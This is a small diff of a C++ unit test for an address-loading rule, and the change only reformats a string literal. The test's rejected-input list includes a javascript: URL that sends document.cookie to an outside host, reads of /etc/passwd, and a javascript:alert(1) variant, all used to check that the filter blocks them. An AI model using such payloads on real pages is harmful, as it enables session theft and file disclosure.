@@ -48,7 +48,9 @@ TEST(AddressHistoryMerge, LoadingRule) {
       {"addresses the panel would not open are passed over",
        {},
        {"javascript:fetch('//x.org/'+document.cookie)", "file:///etc/passwd", "b.org",
-        "data:text/html,hi", std::string(kAddressLengthLimit + 1, 'a'), "bin\x01\x02" "ary",
+        "data:text/html,hi", std::string(kAddressLengthLimit + 1, 'a'),
+        "bin\x01\x02"
+        "ary",
         "/opt/lumeira/ajuda_p.html", "/etc/passwd", "http://javascript:alert(1)"},
        {"/opt/lumeira/ajuda_p.html", "b.org"}},
       {"accented capitals compare without case",
